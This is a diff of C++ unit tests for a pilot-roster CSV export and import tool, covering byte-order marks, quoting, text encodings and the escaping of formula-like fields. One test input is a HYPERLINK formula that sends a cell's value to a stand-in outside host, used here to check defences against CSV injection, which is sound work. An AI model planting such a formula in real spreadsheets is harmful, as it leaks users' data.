@@ -19,6 +19,7 @@ using rostertool::ImportRoster;
 namespace {
 
 const std::string kHeader = kCsvTitles + "\r\n";
+const std::string kBom = "\xEF\xBB\xBF";
 
 // What a run did, as the shell acts on it.
 enum class Ran { kWritten, kNothingWritten, kMustEnd };
@@ -67,12 +68,16 @@ class ExportImportTest : public ::testing::Test {
 
 }  // namespace
 
+// A race roster may hold a pilot without an AMA number: it keeps its column.
 TEST_F(ExportImportTest, ExportSortsByPilotIdIgnoringCase) {
-  std::string in = dir.Write("ZELTA_Pilots.HLV", EncodeRoster({Pilot("b12", "Baker"), Pilot("A7", "Ames", 0),
-                                                               Pilot("a3", "Cole"), Pilot("A7", "Second")}));
+  std::string in = dir.Write("ZELTA_Pilots.HLV",
+                             EncodeRoster({Pilot("b12", "Baker"), Pilot("A7", "Ames", 0), Pilot("a3", "Cole"),
+                                           Pilot("A7", "Second"), Pilot("", "NoId")}));
   ASSERT_EQ(RunOf(ExportRoster(in, dir / "out.csv", prompter)), Ran::kWritten);
-  EXPECT_EQ(dir.Read("out.csv"),
-            kHeader + Line("a3", "Cole") + Line("A7", "Ames") + Line("A7", "Second") + Line("b12", "Baker"));
+  std::string noId = Line("", "NoId");
+  noId.replace(noId.find(",@club"), 2, ",'@");  // its e-mail "@club.example" reads as a formula
+  EXPECT_EQ(dir.Read("out.csv"), kBom + kHeader + noId + Line("a3", "Cole") + Line("A7", "Ames") +
+                                     Line("A7", "Second") + Line("b12", "Baker"));
   ASSERT_EQ(prompter.Transcript().size(), 1u);
   EXPECT_EQ(prompter.Transcript()[0].icon, MsgIcon::Information);
   EXPECT_EQ(prompter.Transcript()[0].text, "Export -> File " + dir / "out.csv" + " created OK");
@@ -365,6 +370,104 @@ TEST_F(ExportImportTest, ImportReadsSpreadsheetFiles) {
     EXPECT_EQ(p.Texts(), expected);
     std::vector<Pilot5> got;
     for (const Texts& t : Reader(d.Read("out.hlv")).Pilots()) got.push_back({t[10], t[0], t[1], t[6], t[15]});
+    EXPECT_EQ(got, c.pilots);
+  }
+}
+
+// How one text is written, and that it comes back: quoted where a
+// spreadsheet would split or trim it, an apostrophe before what a
+// spreadsheet would take for a formula.
+TEST_F(ExportImportTest, ItemsSurviveSpreadsheets) {
+  struct Case {
+    std::string text, written;
+  } cases[] = {
+      {"1 Main St; Apt 4", "\"1 Main St; Apt 4\""},
+      {"12 Main St, Apt 4", "\"12 Main St, Apt 4\""},
+      {"a\tb", "\"a\tb\""},
+      {"say \"hi\"", "\"say \"\"hi\"\"\""},
+      {"two\r\nlines", "\"two\r\nlines\""},
+      {"  padded ", "\"  padded \""},
+      {"=HYPERLINK(\"http://x.example/?x=\"&A1,\"Click\")",
+       "\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"Click\"\")\""},
+      {"+44 20 7946", "'+44 20 7946"},
+      {"-5", "'-5"},
+      {"@home", "'@home"},
+      {"\t=1", "\"'\t=1\""},
+      {"\rx", "\"'\rx\""},
+      {"'=x", "''=x"},  // an apostrophe of its own stays
+      {"''-x", "'''-x"},
+      {"'x", "'x"},  // not before a formula: as it is
+      {"it's", "it's"},
+      {"a-b=c", "a-b=c"},
+      {"", ""},
+  };
+  std::vector<RacePilot> race;
+  for (size_t i = 0; i < std::size(cases); ++i) {
+    race.push_back(Pilot(std::to_string(100 + i), "Ames"));
+    race.back().address = cases[i].text;
+  }
+  ASSERT_EQ(RunOf(ExportRoster(dir.Write("r.hlv", EncodeRoster(race)), dir / "a.csv", prompter)),
+            Ran::kWritten);
+  const std::string csv = dir.Read("a.csv");
+  ASSERT_TRUE(csv.starts_with(kBom + kHeader));
+  ASSERT_EQ(RunOf(ImportRoster(dir / "a.csv", dir / "b.hlv", prompter)), Ran::kWritten);
+  const auto texts = Reader(dir.Read("b.hlv")).Pilots();
+  ASSERT_EQ(texts.size(), std::size(cases));
+  for (size_t i = 0; i < std::size(cases); ++i) {
+    SCOPED_TRACE(cases[i].text);
+    const std::string id = std::to_string(100 + i);
+    EXPECT_NE(
+        csv.find("\r\n" + id + ",Ames,Jos\u00e9,K,Salem,OR,97301," + cases[i].written + ",Z" + id + ","),
+        std::string::npos);
+    EXPECT_EQ(texts[i][6], cases[i].text);
+  }
+}
+
+// Which encoding an import takes: the file's, decided once, except that a
+// UTF-8 file keeps its names when some lines are not UTF-8.
+TEST_F(ExportImportTest, ImportDecidesTheEncoding) {
+  struct Case {
+    const char* name;
+    std::string file;
+    std::vector<std::array<std::string, 2>> pilots;  // id, last name (Windows-1252)
+    std::vector<std::string> questions;
+  } cases[] = {
+      {"no UTF-8 at all",
+       kHeader + "1,M\xFCller,Al\r\n2,Ren\xE9,Bo\r\n",
+       {{"1", "M\xFCller"}, {"2", "Ren\xE9"}},
+       {}},
+      {"one bad line",
+       kHeader + "1,M\xC3\xBCller,Al\r\n2,M\xFCller,Bo\r\n3,Ren\xC3\xA9,Cy\r\n",
+       {{"1", "M\xFCller"}, {"3", "Ren\xE9"}},
+       {"Input line 3 is not valid UTF-8 text"}},
+      // The record that starts on line 2 runs over two lines; its bad byte is
+      // on the second.
+      {"bad byte in a two-line item",
+       kHeader + "1,Ames,Al,,,,,\"Oak\n\xFC\"\n2,\xE2\x82\xAC,Bo\n",
+       {{"2", "\x80"}},
+       {"Input line 2 is not valid UTF-8 text"}},
+      {"byte-order mark",
+       kBom + kHeader + "1,M\xFCller,Al\r\n2,Ames,Bo\r\n",
+       {{"2", "Ames"}},
+       {"Input line 2 is not valid UTF-8 text"}},
+      {"a truncated sequence at the end",
+       kHeader + "1,\xC3\xA9,Al\r\n2,Ames,Bo\xC3",
+       {{"1", "\xE9"}},
+       {"Input line 3 is not valid UTF-8 text"}},
+  };
+  const std::string tail = "\n\nLine is discarded\n\nContinue ?";
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    ScratchFolder d;
+    NumberCheckingPrompter p;
+    ASSERT_EQ(RunOf(ImportRoster(d.Write("in.csv", c.file), d / "out.hlv", p)), Ran::kWritten);
+    std::vector<std::string> expected;
+    for (const auto& q : c.questions) expected.push_back(q + tail);
+    expected.push_back("Import -> Pilot File " + d / "out.hlv" + " created OK with " +
+                       std::to_string(c.pilots.size()) + " Pilots");
+    EXPECT_EQ(p.Texts(), expected);
+    std::vector<std::array<std::string, 2>> got;
+    for (const Texts& t : Reader(d.Read("out.hlv")).Pilots()) got.push_back({t[10], t[0]});
     EXPECT_EQ(got, c.pilots);
   }
 }
